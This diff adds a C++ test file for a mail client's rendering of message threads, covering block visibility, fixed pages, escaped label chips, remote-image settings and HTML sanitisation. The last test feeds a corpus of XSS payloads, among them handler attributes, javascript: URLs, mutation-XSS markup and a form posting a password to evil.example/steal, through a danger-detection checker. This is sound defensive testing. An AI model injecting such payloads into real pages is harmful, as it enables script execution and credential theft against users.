@@ -1,0 +1,329 @@
+// The page of the detail pane: which blocks a thread shows, the fixed pages,
+// label chips, the remote-image policy, and that nothing received can run or
+// load in the written page.
+#include <gtest/gtest.h>
+
+#include <libxml/HTMLparser.h>
+#include <libxml/tree.h>
+
+#include <algorithm>
+
+#include "Core/preferences/preference_data.h"
+#include "content/thread_page_operation.h"
+#include "store/model/model.h"
+#include "tests/content/render_fixture.h"
+
+namespace kova_test {
+namespace {
+
+namespace fs = std::filesystem;
+using platform::html::document;
+
+class ThreadPageTest : public RenderTest {
+  protected:
+    VKORenderResult render(const std::vector<std::shared_ptr<VKOThread>>& threads,
+                           const std::shared_ptr<VKOFolder>& folder = nullptr,
+                           std::int64_t remote = 0) {
+        auto op = std::make_shared<VKOThreadMacWebDetailDataOperation>();
+        op->threads = threads;
+        op->current_folder = folder;
+        op->load_remote_images = remote;
+        run_operation(op);
+        EXPECT_FALSE(op->error());
+        return op->typed_result().value_or(VKORenderResult{});
+    }
+
+    // A thread of `n` messages; their page forms, oldest first.
+    std::pair<std::shared_ptr<VKOThread>, std::vector<std::string>> thread(
+        int n, const std::string& name = "t", const std::string& html = "<p>body</p>") {
+        std::shared_ptr<VKOThread> thread;
+        std::vector<std::string> ids;
+        write([&](transaction& tx) {
+            for (int i = 0; i < n; ++i) {
+                auto m = message(tx, name, i, "subject " + std::to_string(i), html);
+                auto id = *m->zguid();
+                std::replace(id.begin(), id.end(), '-', '_');
+                ids.push_back(id);
+                thread = m->thread();
+            }
+        });
+        return {thread, ids};
+    }
+
+    static std::string attribute(const platform::html::element& e, const char* name) {
+        return e.attribute(name).value_or("<none>");
+    }
+};
+
+TEST_F(ThreadPageTest, BlocksOfFirstSecondToLastAndLastMessages) {
+    struct Case {
+        int n;
+        std::vector<int> shown;
+        const char* button;
+        const char* expand;
+    } cases[] = {
+        {1, {0}, "0", ""},
+        {2, {0, 1}, "0", ""},
+        {3, {0, 1, 2}, "0", ""},
+        {5, {0, 3, 4}, "1", "2"},
+    };
+    for (const auto& c : cases) {
+        auto [t, ids] = thread(c.n, "n" + std::to_string(c.n));
+        auto result = render({t});
+        ASSERT_TRUE(result.url) << c.n;
+        EXPECT_EQ(result.url->filename(), "body.html");
+        EXPECT_EQ(result.url->parent_path(), render_ / *t->zguid());
+        auto doc = document::parse(read(*result.url));
+        std::vector<std::string> blocks, visible;
+        for (auto& e : doc.select("article.message")) {
+            blocks.push_back(attribute(e, "id"));
+            visible.push_back(attribute(e, "data-visible") + attribute(e, "data-selected") +
+                              attribute(e, "data-can-toggle"));
+        }
+        std::vector<std::string> expected;
+        for (int i : c.shown) expected.push_back(ids[i]);
+        EXPECT_EQ(blocks, expected) << c.n;
+        ASSERT_FALSE(visible.empty());
+        EXPECT_EQ(visible.back(), "truetrue0") << c.n;
+        for (std::size_t i = 0; i + 1 < visible.size(); ++i)
+            EXPECT_EQ(visible[i], "falsefalse1") << c.n;
+        auto expander = doc.select("#expand-thread");
+        ASSERT_EQ(expander.size(), 1u);
+        EXPECT_EQ(attribute(expander.front(), "data-show"), c.button) << c.n;
+        EXPECT_EQ(doc.select("#expand-thread .expand-count").front().outer_html(),
+                  std::string("<span class=\"expand-count\">") + c.expand + "</span>");
+        EXPECT_EQ(attribute(doc.select("#thread").front(), "data-count"), std::to_string(c.n));
+        EXPECT_NE(read(*result.url).find("subject 0"), std::string::npos);  // the table header
+    }
+}
+
+TEST_F(ThreadPageTest, FixedPages) {
+    auto [one, ids1] = thread(1, "a");
+    auto [two, ids2] = thread(1, "b");
+    auto multiple = render({one, two});
+    ASSERT_TRUE(multiple.url);
+    EXPECT_EQ(*multiple.url, render_ / "multiple.html");
+    EXPECT_NE(read(*multiple.url).find(">2<"), std::string::npos);
+    EXPECT_FALSE(fs::exists(render_ / *one->zguid()));
+
+    EXPECT_EQ(render({}).url, render_ / "void.html");
+
+    // A thread deleted since it was selected.
+    std::shared_ptr<VKOThread> gone;
+    write([&](transaction& tx) {
+        auto m = message(tx, "c", 0, "gone", "<p>x</p>");
+        gone = m->thread();
+        VKOMessageUtility::delete_message(m, tx);
+    });
+    EXPECT_EQ(render({gone}).url, render_ / "void.html");
+
+    auto op = std::make_shared<VKOThreadMacWebDetailDataOperation>();
+    op->threads = {one};
+    op->inbox_kova = true;
+    const auto image = fresh_folder("inbox_image") / "today's <image>.png";
+    platform::write_file_atomically(image, "IMG");
+    op->inbox_kova_image_path = image;
+    run_operation(op);
+    auto inbox = op->typed_result().value();
+    EXPECT_EQ(inbox.url, render_ / "kova.html");
+    EXPECT_NE(read(*inbox.url).find("Assets/today&#39;s &lt;image&gt;.png"), std::string::npos);
+    EXPECT_EQ(read(render_ / "Assets" / "today's <image>.png"), "IMG");
+
+    VKOConfig::shared().app_render_path.reset();
+    auto failed = render({one});
+    EXPECT_FALSE(failed.url);
+    ASSERT_TRUE(failed.error);
+    EXPECT_TRUE(failed.error->is(render_error::missing_render_path));
+}
+
+TEST_F(ThreadPageTest, LabelChipsAreEscapedAndFollowTheRules) {
+    std::shared_ptr<VKOThread> t;
+    std::shared_ptr<VKOFolder> inbox, work, pending, evil;
+    write([&](transaction& tx) {
+        auto m = message(tx, "l", 0, "s", "<p>x</p>");
+        auto a = account(tx);
+        inbox = folder(a, folder_type::inbox);
+        work = folder(a, folder_type::generic);
+        work->set_folder_color("#a0B1c2");
+        pending = make_folder(tx, a, folder_type::generic, "Pending");
+        evil = make_folder(tx, a, folder_type::generic, "<img src=x onerror=alert(1)>");
+        evil->set_folder_color("red;background:url(https://t.example/x)");
+        for (auto& f : {work, pending, evil, folder(a, folder_type::starred),
+                        folder(a, folder_type::trash), folder(a, folder_type::important)})
+            m->add_folders(f);
+        VKOMessageUtility::update_flags_from_folders(*m, tx);
+        auto action = tx.insert<VKOAction>();
+        action->set_action_is_retryable(1);
+        action->add_action_threads(m->thread());
+        action->add_action_folders_remove(pending);
+        t = m->thread();
+    });
+    write([&](transaction& tx) {
+        auto row = std::static_pointer_cast<VKOThread>(tx.object_with_id(t->entity(), t->row_id()));
+        auto in_inbox = std::static_pointer_cast<VKOFolder>(
+            tx.object_with_id(inbox->entity(), inbox->row_id()));
+        const auto chips = VKOThreadMacWebDetailDataOperation::labels_html(*row, in_inbox);
+        auto doc = document::parse(chips);
+        std::vector<std::string> names;
+        for (auto& e : doc.select(".label-chip")) names.push_back(e.outer_html());
+        ASSERT_EQ(names.size(), 3u) << chips;
+        EXPECT_EQ(chips.find("<img"), std::string::npos);
+        EXPECT_NE(chips.find("&lt;img src=x onerror=alert(1)&gt;"), std::string::npos);
+        EXPECT_NE(chips.find("background-color: #a0B1c2\""), std::string::npos);
+        EXPECT_EQ(chips.find("url("), std::string::npos);
+        EXPECT_EQ(chips.find("Pending"), std::string::npos);
+        EXPECT_NE(chips.find(">Trash<"), std::string::npos);
+        // Viewing a user label hides every user label.
+        auto in_work =
+            std::static_pointer_cast<VKOFolder>(tx.object_with_id(work->entity(), work->row_id()));
+        const auto from_label = VKOThreadMacWebDetailDataOperation::labels_html(*row, in_work);
+        EXPECT_EQ(from_label.find("Work"), std::string::npos);
+        EXPECT_NE(from_label.find(">Inbox<"), std::string::npos);
+    });
+}
+
+TEST_F(ThreadPageTest, RemoteImagesFollowTheSettingExceptInSpam) {
+    auto& prefs = VKOPreferenceData::shared();
+    std::shared_ptr<VKOFolder> spam, inbox;
+    write([&](transaction& tx) {
+        spam = folder(account(tx), folder_type::spam);
+        inbox = folder(account(tx), folder_type::inbox);
+    });
+    prefs.set("pref_auto_load_remote_images", std::string("1"));
+    EXPECT_EQ(load_remote_images_setting(inbox), 0);
+    prefs.set("pref_auto_load_remote_images", std::int64_t{1});
+    EXPECT_EQ(load_remote_images_setting(inbox), 1);
+    EXPECT_EQ(load_remote_images_setting(spam), 0);
+    EXPECT_EQ(load_remote_images_setting(nullptr), 1);
+    prefs.set("pref_auto_load_remote_images", std::int64_t{0});
+
+    const std::string html = "<p><img src=\"https://t.example/pixel.gif\"></p>";
+    auto [blocked, ids] = thread(1, "r0", html);
+    auto page = read(*render({blocked}).url);
+    EXPECT_EQ(page.find(" src=\"https://t.example"), std::string::npos);
+    EXPECT_NE(page.find("data-hide-images=\"true\""), std::string::npos);
+    auto [allowed, ids2] = thread(1, "r1", html);
+    page = read(*render({allowed}, nullptr, 1).url);
+    EXPECT_NE(page.find("src=\"https://t.example/pixel.gif\""), std::string::npos);
+    EXPECT_NE(page.find("data-hide-images=\"false\""), std::string::npos);
+}
+
+// What may load or run in a page: scripts, frames and the like, handlers,
+// script addresses, and any remote load.
+std::vector<std::string> page_dangers(const std::string& page) {
+    std::vector<std::string> found;
+    htmlDocPtr doc = htmlReadMemory(
+        page.data(), static_cast<int>(page.size()), "", "UTF-8",
+        HTML_PARSE_RECOVER | HTML_PARSE_NOERROR | HTML_PARSE_NOWARNING | HTML_PARSE_NONET);
+    if (!doc) return {"unparseable"};
+    const auto lower = [](std::string s) {
+        std::string out;
+        for (char c : s)
+            if (static_cast<unsigned char>(c) > 0x20)
+                out.push_back(static_cast<char>(std::tolower(c)));
+        return out;
+    };
+    const auto remote = [&](const std::string& v) {
+        auto l = lower(v);
+        return l.rfind("http:", 0) == 0 || l.rfind("https:", 0) == 0 || l.rfind("//", 0) == 0;
+    };
+    std::vector<xmlNodePtr> stack = {xmlDocGetRootElement(doc)};
+    while (!stack.empty()) {
+        xmlNodePtr n = stack.back();
+        stack.pop_back();
+        if (!n) continue;
+        for (xmlNodePtr c = n->children; c; c = c->next) stack.push_back(c);
+        if (n->type == XML_COMMENT_NODE) found.push_back("comment");
+        if (n->type != XML_ELEMENT_NODE) continue;
+        const std::string name = reinterpret_cast<const char*>(n->name);
+        static const char* const banned[] = {"script", "iframe",   "frame",    "frameset", "object",
+                                             "embed",  "applet",   "base",     "svg",      "math",
+                                             "form",   "link",     "input",    "video",    "audio",
+                                             "source", "noscript", "template", "xmp"};
+        for (auto b : banned)
+            if (name == b) found.push_back("<" + name + ">");
+        if (name == "meta" && xmlHasProp(n, BAD_CAST "http-equiv")) found.push_back("meta refresh");
+        if (name == "style") {
+            xmlChar* text = xmlNodeGetContent(n);
+            auto css = lower(text ? reinterpret_cast<const char*>(text) : "");
+            xmlFree(text);
+            if (css.find("url(") != std::string::npos || css.find("@import") != std::string::npos ||
+                css.find("expression(") != std::string::npos)
+                found.push_back("style sheet load");
+        }
+        for (xmlAttrPtr a = n->properties; a; a = a->next) {
+            const std::string attr = lower(reinterpret_cast<const char*>(a->name));
+            xmlChar* raw = xmlNodeListGetString(doc, a->children, 1);
+            const std::string value = raw ? reinterpret_cast<const char*>(raw) : "";
+            xmlFree(raw);
+            const auto v = lower(value);
+            if (attr.rfind("on", 0) == 0) found.push_back(name + " " + attr);
+            if (v.find("javascript:") != std::string::npos && attr != "title")
+                found.push_back(name + " " + attr + " javascript");
+            if (v.find("vbscript:") != std::string::npos) found.push_back(name + " vbscript");
+            if ((attr == "src" || attr == "background" || attr == "poster" || attr == "srcset" ||
+                 attr == "data" || attr == "action" || attr == "formaction") &&
+                remote(value))
+                found.push_back(name + " " + attr + " remote");
+            if (attr == "href" && name != "a" && name != "area") found.push_back(name + " href");
+            if (attr == "href" && v.rfind("data:", 0) == 0) found.push_back(name + " data href");
+            if (attr == "style" &&
+                (v.find("url(") != std::string::npos || v.find("expression(") != std::string::npos))
+                found.push_back(name + " style load");
+        }
+    }
+    xmlFreeDoc(doc);
+    return found;
+}
+
+TEST_F(ThreadPageTest, HostileBodiesLeaveNoScriptAndNoRemoteReference) {
+    const std::vector<std::string> corpus = {
+        "<p onclick=alert(1) onmouseover='alert(2)'>handlers</p><body onload=alert(3)>",
+        "<img src=x onerror=alert(1)><img src=\"x\" onerror=\"alert(1)\"//",
+        "<a href=\"javascript:alert(1)\">a</a><a href=\"&#106;avascript:alert(1)\">b</a>"
+        "<a href=\" java\tscript:alert(1)\">c</a><a href=\"vbscript:msgbox(1)\">d</a>"
+        "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">e</a>",
+        "<svg onload=alert(1)><script>alert(1)</script><foreignObject><iframe "
+        "src=javascript:alert(1)>"
+        "</iframe></foreignObject><animate attributeName=href values=javascript:alert(1) /></svg>",
+        "<iframe src=\"https://evil.example/\"></iframe><iframe "
+        "srcdoc=\"<script>alert(1)</script>\">"
+        "</iframe><frameset><frame src=https://evil.example></frameset>",
+        "<base href=\"https://evil.example/\"><a href=\"x\">relative</a>",
+        "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example\">"
+        "<link rel=stylesheet href=https://evil.example/s.css>",
+        "<div style=\"background:url(javascript:alert(1))\">a</div>"
+        "<div style=\"background-image: u\\72l(https://evil.example/t.png)\">b</div>"
+        "<div style=\"width: expression(alert(1))\">c</div>"
+        "<style>@import 'https://evil.example/a.css'; p { background: url(https://evil.example/p) }"
+        "@font-face { src: url(https://evil.example/f.woff) }</style>",
+        "<!--><img src=x onerror=alert(1)>--><!-- <script>alert(1)</script> -->"
+        "<![CDATA[><img src=x onerror=alert(1)>]]><?xml-stylesheet href=\"https://evil.example\"?>",
+        "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></p></noscript>",
+        "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
+        "<div><b><i>unclosed <table><tr><td><p>cell</b></i><td "
+        "background=https://evil.example/t.png>"
+        "</table><scr<script>ipt>alert(1)</scr</script>ipt>",
+        "</title><script>alert(1)</script><xmp><script>alert(1)</script></xmp>"
+        "<template><script>alert(1)</script></template><plaintext><script>alert(1)",
+        "<img src=\"https://tracker.example/p.gif\" width=1 height=1>"
+        "<table background=\"https://evil.example/t.png\"><tr><td>x</td></tr></table>"
+        "<video poster=https://evil.example/p.png><source src=https://evil.example/v.mp4></video>"
+        "<object data=https://evil.example/o></object><embed src=https://evil.example/e>",
+        "<form action=https://evil.example/steal><input name=password>"
+        "<button formaction=https://evil.example>Go</button><isindex action=https://evil.example>"
+        "</form>",
+    };
+    int index = 0;
+    for (const auto& body : corpus) {
+        auto [t, ids] = thread(1, "h" + std::to_string(index++), body);
+        auto result = render({t});
+        ASSERT_TRUE(result.url) << body;
+        const auto page = read(*result.url);
+        EXPECT_EQ(page_dangers(page), std::vector<std::string>{}) << body << "\n---\n" << page;
+        EXPECT_EQ(page.find("<script"), std::string::npos) << body;
+    }
+}
+
+}  // namespace
+}  // namespace kova_test
